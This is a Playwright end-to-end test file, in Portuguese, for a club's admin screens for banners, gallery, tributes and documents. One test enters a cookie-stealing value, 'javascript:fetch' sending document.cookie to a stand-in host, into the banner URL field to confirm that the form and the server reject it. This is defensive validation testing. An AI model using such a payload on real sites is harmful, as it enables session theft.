import type { Page } from '@playwright/test';
import { solidPng } from '../sample-backend/data/socios.mjs';
import { expect, test } from './fixtures';
import { E2E_API } from './portas';
import { tokenDoAdministrador } from './paginas/apiDoServidor';
import {
  abrirConteudo,
  formulariosRecebidos,
  PaginaBanners,
  PaginaDocumentos,
  PaginaFormularioBanner,
  PaginaGaleria,
  PaginaMemoria,
} from './paginas/conteudo';
import { guardarEcra } from './paginas/ecras';
import { entrarComo } from './paginas/entrada';
import { hojeNoNavegador } from './paginas/relogio';
import { PaginaShell } from './paginas/shell';
import { entrarComTemaClaro } from './paginas/temaClaro';

const PNG = (nome: string, cor: [number, number, number] = [18, 161, 80]) => ({
  name: nome,
  mimeType: 'image/png',
  buffer: solidPng(cor, 64),
});

async function entrar(page: Page): Promise<PaginaShell> {
  await entrarComo(page, 'administrador');
  return new PaginaShell(page);
}

async function abrirBanners(page: Page): Promise<PaginaBanners> {
  await abrirConteudo(await entrar(page), 'Banners da home', '/conteudo/banners');
  const banners = new PaginaBanners(page);
  await banners.esperar();
  return banners;
}

/** A local date-time of the browser as the UTC instant the app sends. */
function instanteLocal(page: Page, ano: number, mes: number, dia: number, hora: number, minuto: number) {
  return page.evaluate(([a, m, d, h, mi]) => new Date(a, m - 1, d, h, mi).toISOString(), [
    ano,
    mes,
    dia,
    hora,
    minuto,
  ] as const);
}

test.describe('home banners, in São Paulo (three hours behind UTC)', () => {
  test.use({ timezoneId: 'America/Sao_Paulo' });

  test.beforeEach(async ({ page }) => {
    await page.setViewportSize({ width: 1280, height: 900 });
  });

  test('lists each banner with its state now, and the missing picture as its size', async ({ page }) => {
    const banners = await abrirBanners(page);
    await expect(banners.itens).toHaveCount(5);
    const estados: [string, string][] = [
      ['Sócio, renova a tua quota', 'Activo'],
      ['Dérbi do Namibe no domingo', 'Agendado'],
      ['Campanha de Verão', 'Expirado'],
      ['Escolinha de futebol', 'Inactivo'],
      ['(apenas imagem)', 'Activo'],
    ];
    for (const [nome, estado] of estados) await expect(banners.item(nome)).toContainText(estado);
    await expect(banners.item('Campanha de Verão')).toContainText('1920×720');
    await expect(banners.interruptor('Escolinha de futebol')).not.toBeChecked();
    await expect(banners.interruptor('Dérbi do Namibe no domingo')).toBeChecked();
    await guardarEcra(page, 'banners-escuro');
  });

  test('an image-only banner with a phone picture: no title asked, both pictures sent', async ({ page }) => {
    const banners = await abrirBanners(page);
    await page.getByRole('button', { name: 'Novo banner' }).click();
    const form = new PaginaFormularioBanner(page);
    await expect(form.titulo('Novo banner')).toBeVisible();
    await form.interruptor('Apenas imagem (sem título/subtítulo)').check();
    await form.botao('Criar banner').click();
    await expect(page.getByText('Escolhe uma imagem — "Apenas imagem" precisa de uma.')).toBeVisible();
    await form.ficheiro(0).setInputFiles(PNG('capa.png'));
    await form.ficheiro(1).setInputFiles(PNG('telemovel.png', [6, 11, 24]));
    await expect(page.getByText(/^telemovel\./)).toBeVisible();
    await guardarEcra(page, 'banner-novo-escuro');
    await form.botao('Criar banner').click();
    await expect(banners.aviso('Banner criado.')).toBeVisible();
    await expect(banners.itens).toHaveCount(6);
    const [criado] = await formulariosRecebidos('banners');
    expect(criado.path).toBe('/api/Banner/Create');
    expect(criado.partes.slice(0, 4)).toEqual([
      ['Titulo', ''],
      ['Conteudo', ''],
      ['Principal', 'false'],
      ['IsImageOnly', 'true'],
    ]);
    expect(criado.partes.map(([k]) => k).slice(-2)).toEqual(['filePublic', 'filePublicMobile']);
    expect(criado.partes.at(-1)?.[1]).toMatch(/^ficheiro telemovel\./);
  });

  test('a link the site could not open safely is refused under the field, by the form and by the server', async ({
    page,
  }) => {
    await abrirBanners(page);
    await page.getByRole('button', { name: 'Novo banner' }).click();
    const form = new PaginaFormularioBanner(page);
    await form.caixa('TÍTULO').fill('Gala dos 70 anos');
    await form.caixa('URL').fill('javascript:fetch("//x.example/"+document.cookie)');
    await form.botao('Criar banner').click();
    await expect(form.caixa('URL')).toHaveAccessibleDescription(
      'O link interno tem de ser um caminho do site, a começar por uma só /.',
    );
    await guardarEcra(page, 'banner-link-recusado');
    expect(await formulariosRecebidos('banners')).toEqual([]);
    // The server holds to the same rule when another client sends it.
    const form2 = new FormData();
    for (const [k, v] of Object.entries({
      Titulo: 'Gala',
      Conteudo: '',
      Principal: 'false',
      IsImageOnly: 'false',
      Status: '0',
      'Url.TipoLink': '1',
      'Url.Titulo': '',
      'Url.Url': 'https://user:senha@example.ao/x',
    }))
      form2.append(k, v);
    const resposta = await fetch(`${E2E_API}/api/Banner/Create`, {
      method: 'POST',
      headers: { authorization: `Bearer ${await tokenDoAdministrador()}` },
      body: form2,
    });
    expect(resposta.status).toBe(400);
    expect(Object.keys(((await resposta.json()) as { errors: object }).errors)).toEqual(['Url.Url']);
  });

  test('a banner with an outside link and a window picked in local time goes as UTC instants', async ({
    page,
  }) => {
    const banners = await abrirBanners(page);
    await page.getByRole('button', { name: 'Novo banner' }).click();
    const form = new PaginaFormularioBanner(page);
    await form.caixa('TÍTULO').fill('Gala dos 70 anos');
    await form.segmento('Externo').click();
    await form.caixa('URL').fill('https://gala.corvela.ao');
    await form.escolherJanela('Activo a partir de', 12, { horas: 10, minutos: 30 });
    await form.escolherJanela('Activo até', 20, null);
    const { ano, mes } = await hojeNoNavegador(page);
    const [a, m] = mes === 12 ? [ano + 1, 1] : [ano, mes + 1];
    const dd = (n: number) => String(n).padStart(2, '0');
    await expect(form.campoDeData('Activo a partir de')).toContainText(`12/${dd(m)}/${a} 10:30`);
    await expect(form.campoDeData('Activo até')).toContainText(`20/${dd(m)}/${a} 00:00`);
    await form.botao('Criar banner').click();
    await expect(banners.aviso('Banner "Gala dos 70 anos" criado.')).toBeVisible();
    await expect(banners.item('Gala dos 70 anos')).toContainText('Agendado');
    const [criado] = await formulariosRecebidos('banners');
    expect(criado.partes).toEqual([
      ['Titulo', 'Gala dos 70 anos'],
      ['Conteudo', ''],
      ['Principal', 'false'],
      ['IsImageOnly', 'false'],
      ['Status', '0'],
      ['Url.TipoLink', '1'],
      ['Url.Titulo', 'Saiba mais'],
      ['Url.Url', 'https://gala.corvela.ao'],
      ['DataInicio', await instanteLocal(page, a, m, 12, 10, 30)],
      ['DataFim', await instanteLocal(page, a, m, 20, 0, 0)],
    ]);
    // Three hours behind UTC: 10:30 there is 13:30 in UTC.
    expect(criado.partes[8][1]).toMatch(/T13:30:00\.000Z$/);
  });

  test('an edit with only a new phone picture: the record, the status, then that picture alone', async ({
    page,
  }) => {
    const banners = await abrirBanners(page);
    await banners.item('(apenas imagem)').getByRole('button', { name: 'Editar (apenas imagem)' }).click();
    const form = new PaginaFormularioBanner(page);
    await expect(form.titulo('Editar banner')).toBeVisible();
    await expect(page.getByText('IMAGEM (trocar, opcional)')).toBeVisible();
    await form.ficheiro(1).setInputFiles(PNG('retrato.png', [200, 40, 40]));
    await form.botao('Guardar').click();
    await expect(banners.aviso('Banner actualizado.')).toBeVisible();
    const recebidos = await formulariosRecebidos('banners');
    expect(recebidos.map((f) => `${f.method} ${f.path}`)).toEqual([
      'PUT /api/Banner',
      'PUT /api/Banner/Status',
      'PUT /api/Banner/Capa',
    ]);
    expect(recebidos[0].partes.slice(0, 2)).toEqual([
      ['Id', '5'],
      ['Titulo', ''],
    ]);
    expect(recebidos[2].partes.map(([k]) => k)).toEqual(['Id', 'filePublicMobile']);
  });

  test('switching the image-only banner off keeps its empty title', async ({ page }) => {
    const banners = await abrirBanners(page);
    await banners.interruptor('(apenas imagem)').click();
    await expect(banners.aviso('Banner "(apenas imagem)" desactivado.')).toBeVisible();
    await expect(banners.item('(apenas imagem)')).toContainText('Inactivo');
    const [registo, estado] = await formulariosRecebidos('banners');
    expect(registo.partes.slice(0, 2)).toEqual([
      ['Id', '5'],
      ['Titulo', ''],
    ]);
    expect(estado.partes).toEqual([
      ['Id', '5'],
      ['Status', '1'],
    ]);
  });

  test('deletes a banner after confirming', async ({ page }) => {
    const banners = await abrirBanners(page);
    await banners
      .item('Escolinha de futebol')
      .getByRole('button', { name: 'Remover Escolinha de futebol' })
      .click();
    await expect(
      page.getByText('Tens a certeza que queres apagar "Escolinha de futebol"?', { exact: false }),
    ).toBeVisible();
    await banners.confirmarApagar();
    await expect(banners.aviso('Banner "Escolinha de futebol" foi removido.')).toBeVisible();
    await expect(banners.itens).toHaveCount(4);
  });
});

test.describe('gallery, tributes and documents, in São Paulo', () => {
  test.use({ timezoneId: 'America/Sao_Paulo' });

  test.beforeEach(async ({ page }) => {
    await page.setViewportSize({ width: 1280, height: 900 });
  });

  test('a photo added, then its picture replaced: the new picture shows', async ({ page }) => {
    await abrirConteudo(await entrar(page), 'Galeria', '/conteudo/galeria');
    const galeria = new PaginaGaleria(page);
    await galeria.esperar();
    // The photo whose picture is missing shows its description.
    await expect(galeria.item('A bancada norte em dia de dérbi')).toContainText(
      'A bancada norte em dia de dérbi',
    );
    await guardarEcra(page, 'galeria-escuro');

    await page.getByRole('button', { name: 'Nova foto' }).click();
    const dialogo = galeria.dialogo('Nova foto');
    await dialogo.getByRole('button', { name: 'Criar' }).click();
    await expect(dialogo.getByText('Indica uma descrição.')).toBeVisible();
    await dialogo.getByLabel('DESCRIÇÃO', { exact: true }).fill('  Jogo de homenagem  ');
    await page.locator('input[type="file"]').setInputFiles(PNG('homenagem.png'));
    await dialogo.getByRole('button', { name: 'Criar' }).click();
    await expect(galeria.aviso('Foto adicionada à galeria.')).toBeVisible();
    const imagem = galeria.imagem('Jogo de homenagem');
    await expect.poll(() => imagem.evaluate((i: HTMLImageElement) => i.naturalWidth)).toBeGreaterThan(0);
    const antes = await imagem.getAttribute('src');

    await galeria.item('Jogo de homenagem').getByRole('button', { name: 'Editar Jogo de homenagem' }).click();
    const editar = galeria.dialogo('Editar foto');
    await expect(editar.getByText('Imagem actual — toca para trocar')).toBeVisible();
    await page.locator('input[type="file"]').setInputFiles(PNG('nova.png', [200, 40, 40]));
    await editar.getByRole('button', { name: 'Guardar' }).click();
    await expect(galeria.aviso('Foto da galeria actualizada.')).toBeVisible();
    await expect.poll(() => imagem.getAttribute('src')).not.toBe(antes);
    await expect
      .poll(() => imagem.evaluate((i: HTMLImageElement) => i.complete && i.naturalWidth))
      .toBeGreaterThan(0);
    const [criada, editada] = await formulariosRecebidos('galeria');
    expect(criada.partes[0]).toEqual(['Descricao', 'Jogo de homenagem']);
    expect(editada.partes.map(([k]) => k)).toEqual(['Id', 'Descricao', 'FilePublic']);
  });

  test('a description longer than the back end keeps shows under its field; the dialog keeps the photo', async ({
    page,
  }) => {
    await abrirConteudo(await entrar(page), 'Galeria', '/conteudo/galeria');
    const galeria = new PaginaGaleria(page);
    await galeria.esperar();
    await page.getByRole('button', { name: 'Nova foto' }).click();
    const dialogo = galeria.dialogo('Nova foto');
    const descricao = dialogo.getByLabel('DESCRIÇÃO', { exact: true });
    const longa = 'A bancada norte cheia no dérbi. '.repeat(320);
    expect(longa.trim().length).toBeGreaterThan(10_000);
    await descricao.fill(longa);
    await page.locator('input[type="file"]').setInputFiles(PNG('dérbi.png'));
    await dialogo.getByRole('button', { name: 'Criar' }).click();
    await expect(descricao).toHaveAccessibleDescription('O campo "Descricao" tem mais de 10000 caracteres.');
    await expect(descricao).toHaveValue(longa);
    await expect(dialogo.getByRole('button', { name: /^FOTO/ })).toContainText('dérbi');
    await guardarEcra(page, 'galeria-descricao-recusada-escuro');

    await descricao.fill('A bancada norte cheia no dérbi');
    await dialogo.getByRole('button', { name: 'Criar' }).click();
    await expect(galeria.aviso('Foto adicionada à galeria.')).toBeVisible();
    await expect(dialogo).toBeHidden();
    const [criada] = await formulariosRecebidos('galeria');
    expect(criada.partes.map(([k]) => k)).toEqual(['Descricao', 'FilePublic']);
  });

  test('a tribute without a date of birth goes as born on 1 January 1970', async ({ page }) => {
    await abrirConteudo(await entrar(page), 'In Memória', '/conteudo/memoria');
    const memoria = new PaginaMemoria(page);
    await memoria.esperar();
    await expect(memoria.item('Maria do Carmo Neto')).toContainText('?–2016');
    await guardarEcra(page, 'memoria-escuro');

    await page.getByRole('button', { name: 'Nova homenagem' }).click();
    const dialogo = memoria.dialogo('Nova homenagem');
    await dialogo.getByLabel('NOME COMPLETO', { exact: true }).fill('Rosa Kalunga');
    await dialogo.getByLabel('FUNÇÃO', { exact: true }).fill('Capitã da equipa feminina');
    await dialogo.getByRole('button', { name: 'Criar' }).click();
    await expect(dialogo.getByText('Indica a data de falecimento.')).toBeVisible();
    await dialogo.getByRole('button', { name: /^DATA DE FALECIMENTO/ }).click();
    const calendario = page.getByRole('dialog', { name: 'Data de falecimento' });
    await calendario.getByRole('button', { name: 'OK' }).click();
    await expect(calendario).toHaveCount(0);
    await expect(dialogo.getByRole('button', { name: /^DATA DE FALECIMENTO: 1\/1\/1970/ })).toBeVisible();
    await dialogo.getByRole('button', { name: 'Criar' }).click();
    await expect(memoria.aviso('Rosa Kalunga foi adicionado a "In Memória".')).toBeVisible();
    await expect(memoria.item('Rosa Kalunga')).toContainText('1970–1970');
    const [criada] = await formulariosRecebidos('memoria');
    expect(criada.partes).toEqual([
      ['NomeCompleto', 'Rosa Kalunga'],
      ['Funcao', 'Capitã da equipa feminina'],
      ['DataNascimento', '1970-01-01T00:00:00.000Z'],
      ['DataMorte', '1970-01-01T00:00:00.000Z'],
    ]);
  });

  test('a document uploaded as a draft, then removed', async ({ page }) => {
    await abrirConteudo(await entrar(page), 'Documentos oficiais', '/conteudo/documentos');
    const documentos = new PaginaDocumentos(page);
    await documentos.esperar();
    await expect(documentos.item('Regulamento eleitoral')).toContainText(
      'Regulamentos · 01/09/2025 · rascunho (não publicado)',
    );
    await guardarEcra(page, 'documentos-escuro');

    await page.getByRole('button', { name: 'Adicionar' }).click();
    const dialogo = documentos.dialogo('Adicionar documento');
    await dialogo.getByLabel('TÍTULO', { exact: true }).fill('Acta da assembleia de Março');
    await dialogo.getByRole('button', { name: 'Adicionar' }).click();
    await expect(dialogo.getByText('Escolhe o ficheiro do documento.')).toBeVisible();
    await documentos.ficheiro.setInputFiles({
      name: 'acta.pdf',
      mimeType: 'application/pdf',
      buffer: Buffer.from('%PDF-1.4\n%%EOF\n'),
    });
    await expect(dialogo.getByRole('button', { name: 'acta.pdf' })).toBeVisible();
    await dialogo.getByLabel('Publicar no site', { exact: true }).uncheck();
    await guardarEcra(page, 'documentos-dialogo-escuro');
    await dialogo.getByRole('button', { name: 'Adicionar' }).click();
    await expect(documentos.aviso('Documento adicionado.')).toBeVisible();
    await expect(dialogo).toHaveCount(0);
    const linha = documentos.item('Acta da assembleia de Março');
    await expect(linha).toContainText('rascunho (não publicado)');
    const [enviado] = await formulariosRecebidos('documentosOficiais');
    expect(enviado.partes).toEqual([
      ['Titulo', 'Acta da assembleia de Março'],
      ['Publicado', 'false'],
      ['FilePublic', 'ficheiro acta.pdf'],
    ]);

    await linha.getByRole('button', { name: 'Apagar Acta da assembleia de Março' }).click();
    await expect(
      page.getByText('"Acta da assembleia de Março" será removido definitivamente.'),
    ).toBeVisible();
    await documentos.confirmarApagar();
    await expect(documentos.aviso('Documento apagado.')).toBeVisible();
    await expect(linha).toHaveCount(0);
  });
});

test('the five content screens in the light palette', async ({ page }) => {
  await page.setViewportSize({ width: 1280, height: 900 });
  const shell = await entrarComTemaClaro(page, 'administrador');
  const ecras: [string, string, { esperar(): Promise<void> }, string][] = [
    ['Banners da home', '/conteudo/banners', new PaginaBanners(page), 'banners-claro'],
    ['Galeria', '/conteudo/galeria', new PaginaGaleria(page), 'galeria-claro'],
    ['In Memória', '/conteudo/memoria', new PaginaMemoria(page), 'memoria-claro'],
    ['Documentos oficiais', '/conteudo/documentos', new PaginaDocumentos(page), 'documentos-claro'],
  ];
  for (const [seccao, caminho, ecra, nome] of ecras) {
    await abrirConteudo(shell, seccao, caminho);
    await ecra.esperar();
    await guardarEcra(page, nome);
  }
  await abrirConteudo(shell, 'Banners da home', '/conteudo/banners');
  await page.getByRole('button', { name: 'Novo banner' }).click();
  await expect(new PaginaFormularioBanner(page).titulo('Novo banner')).toBeVisible();
  await guardarEcra(page, 'banner-novo-claro');
});

test('on a window narrower than 440 the rows wrap and a dialog takes the window less 72', async ({
  page,
}) => {
  await page.setViewportSize({ width: 400, height: 800 });
  const shell = await entrar(page);
  await shell.irPara('/conteudo/banners');
  const banners = new PaginaBanners(page);
  await banners.esperar();
  await guardarEcra(page, 'banners-estreito-escuro');
  await shell.irPara('/conteudo/galeria');
  const galeria = new PaginaGaleria(page);
  await galeria.esperar();
  await page.getByRole('button', { name: 'Nova foto' }).click();
  const campo = galeria.dialogo('Nova foto').getByLabel('DESCRIÇÃO', { exact: true });
  await expect(campo).toBeVisible();
  const largura = await galeria
    .dialogo('Nova foto')
    .locator('.MuiDialogContent-root > div')
    .evaluate((e) => e.getBoundingClientRect().width);
  expect(largura).toBe(400 - 72);
  await guardarEcra(page, 'galeria-dialogo-estreito-escuro');
});
